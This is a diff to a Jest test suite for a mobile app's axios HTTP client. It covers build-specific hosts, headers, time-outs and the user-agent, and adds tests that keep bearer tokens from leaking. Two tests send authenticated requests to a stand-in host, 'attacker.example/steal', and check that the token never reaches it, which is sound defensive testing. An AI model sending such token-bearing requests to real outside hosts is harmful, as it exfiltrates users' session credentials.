@@ -1,12 +1,14 @@
 import type { AxiosInstance } from 'axios';
 import { http, HttpResponse } from 'msw';
+import { Platform } from 'react-native';
 
 import { buildConfigControl } from '@/core/platform/buildConfig/memory';
 import { deviceInfoControl } from '@/core/platform/deviceInfo/memory';
 import { setSession } from '@/core/session/tokens';
 import { server } from '@sandbox/server';
 
-import { recordTraffic, stopRecording, type SeenRequest } from './__tests__/kit';
+import { recordTraffic, stopRecording, type SeenRequest } from '@test/kit';
+
 import { buildUserAgent } from './deviceHeaders';
 import { httpClient } from './httpClient';
 
@@ -37,9 +39,9 @@ const ROLE_CASES: [string, Factory, string, string, string][] = [
   ['getAuthenticatedInstanceChat', httpClient.getAuthenticatedInstanceChat, 'x', 'https://chat.velora.example/x', 'https://chat.staging.velora.example/x'],
   ['getAuthenticatedInstanceGamification', httpClient.getAuthenticatedInstanceGamification, 'compare', 'https://gamification.velora.example/compare', 'https://gamification.staging.velora.example/compare'],
   ['getIntegrationAuthenticatedInstance', httpClient.getIntegrationAuthenticatedInstance, 'ervela/status', 'https://integration.velora.example/ervela/status', 'https://integration.staging.velora.example/ervela/status'],
-  ['getPreChatInstance', httpClient.getPreChatInstance, 'chat_setup.json', 'https://static.velora.example/production/android/professional/chat_setup.json', 'https://static.staging.velora.example/stage/android/professional/chat_setup.json'],
-  ['getConfigInstance', httpClient.getConfigInstance, 'configurations.json', 'https://static.velora.example/production/ios/professional/configurations.json', 'https://static.staging.velora.example/stage/ios/professional/configurations.json'],
-  ['getArtistBenefits', httpClient.getArtistBenefits, '', 'https://static.velora.example/artists-benefits.json', 'https://static.velora.example/artists-benefits.json'],
+  ['getPreChatInstance', httpClient.getPreChatInstance, 'chat_setup.json', 'https://static.velora.example/production/android/professional/chat_setup.json', 'https://static.velora.example/stage/android/professional/chat_setup.json'],
+  ['getConfigInstance', httpClient.getConfigInstance, 'configurations.json', 'https://static.velora.example/production/ios/professional/configurations.json', 'https://static.velora.example/stage/ios/professional/configurations.json'],
+  ['getArtistBenefits', httpClient.getArtistBenefits, '', 'https://static.velora.example/production/artists-benefits.json', 'https://static.velora.example/production/artists-benefits.json'],
 ];
 
 describe('hosts by build', () => {
@@ -51,6 +53,15 @@ describe('hosts by build', () => {
   it.each(ROLE_CASES)('%s reaches the staging host when the build does not say', async (_, factory, path, __, staging) => {
     buildConfigControl.set({});
     expect(await addressReached(await factory(), path)).toBe(staging);
+  });
+
+  it.each([true, false])('takes the one static-file host of the settings in both builds (production %s)', async (isProduction) => {
+    buildConfigControl.set({ isProduction, staticFilesUrl: 'https://files.velora.example/' });
+    const folder = isProduction ? 'production' : 'stage';
+    expect(await addressReached(httpClient.getConfigInstance(), 'configurations.json')).toBe(
+      `https://files.velora.example/${folder}/ios/professional/configurations.json`,
+    );
+    expect(await addressReached(httpClient.getArtistBenefits(), '')).toBe('https://files.velora.example/production/artists-benefits.json');
   });
 
   it('takes the hosts from the build settings', async () => {
@@ -78,7 +89,7 @@ describe('headers and time-outs', () => {
     ['getPreChatInstance', httpClient.getPreChatInstance, { authorization: null, 'app-type': null, 'cache-control': null }, 100000],
     ['getConfigInstance', httpClient.getConfigInstance, { 'cache-control': 'max-age=0', 'app-type': 'artist', authorization: null }, 100000],
     ['getArtistBenefits', httpClient.getArtistBenefits, { 'cache-control': 'max-age=0', 'app-type': 'artist' }, 100000],
-    ['getInstanceGoogleMapsPlatform', () => httpClient.getInstanceGoogleMapsPlatform('geocode'), { authorization: null, 'app-type': null }, 0],
+    ['getInstanceGoogleMapsPlatform', () => httpClient.getInstanceGoogleMapsPlatform('geocode'), { authorization: null, 'app-type': null }, 20000],
   ];
 
   it.each(headerCases)('%s sends its headers and has its time-out', async (_, factory, expected, timeout) => {
@@ -99,6 +110,8 @@ describe('headers and time-outs', () => {
 });
 
 describe('the user-agent text', () => {
+  afterEach(() => jest.restoreAllMocks());
+
   it.each([
     ['with a device name', 'Pixel 8', 'professionals/4.2.0.120 Mozilla/5.0 (Linux; Android 14) Test Pixel 8'],
     ['without a device name', '', 'Mozilla/5.0 (Linux; Android 14) Test'],
@@ -107,6 +120,15 @@ describe('the user-agent text', () => {
     deviceInfoControl.set({ deviceName });
     await (await httpClient.getInstance()).get('/lead/device');
     expect(seen.at(-1)?.headers.get('user-agent')).toBe(expected);
+  });
+
+  it('is left to the browser on the web, where the other device headers still go', async () => {
+    jest.replaceProperty(Platform, 'OS', 'web');
+    const client = await httpClient.getInstance();
+    await client.get('/lead/device');
+    expect(client.defaults.headers['user-agent']).toBeUndefined();
+    expect(seen.at(-1)?.headers.get('user-agent') ?? '').not.toContain('professionals/');
+    expect(seen.at(-1)?.headers.get('app-uuid')).toBe('device-test-1');
   });
 
   it('takes the last part of the bundle id', () => {
@@ -159,5 +181,38 @@ describe('the maps client', () => {
   it('starts the query with the key when the caller gave none', async () => {
     const client = await httpClient.getInstanceGoogleMapsPlatform('place/details');
     expect(await addressReached(client, '/json')).toBe('https://maps.velora.example/maps/api/place/details/json?key=chave-de-teste');
+  });
+});
+
+describe('absolute addresses', () => {
+  const bearerClients = ROLE_CASES.slice(0, 7);
+
+  it.each(bearerClients)('%s keeps a whole address on its own host, so the token reaches no other', async (_, factory, __, ___, staging) => {
+    await setSession('tok-1');
+    const host = new URL(staging).host;
+
+    await (await factory()).get('https://attacker.example/steal?x=1');
+
+    const last = seen.at(-1);
+    expect(last?.url.host).toBe(host);
+    expect(seen.some((r) => r.url.host === 'attacker.example')).toBe(false);
+  });
+
+  it('keeps the token on the main API when an expired request is sent again', async () => {
+    await setSession('tok-1');
+    let calls = 0;
+    server.use(
+      http.get(/.*/, () =>
+        ++calls === 1 ? HttpResponse.json({ error: { code: 'AUT0007', description: 'x' } }, { status: 401 }) : HttpResponse.json({}),
+      ),
+      http.post(/\/auth\/refresh$/, () => HttpResponse.json({ token: 'tok-2', refreshToken: 'ref-2' })),
+    );
+
+    await (await httpClient.getAuthenticatedInstance()).get('https://attacker.example/steal');
+
+    expect(seen.filter((r) => r.authorization?.includes('tok')).map((r) => r.url.host)).toEqual([
+      'api.staging.velora.example',
+      'api.staging.velora.example',
+    ]);
   });
 });
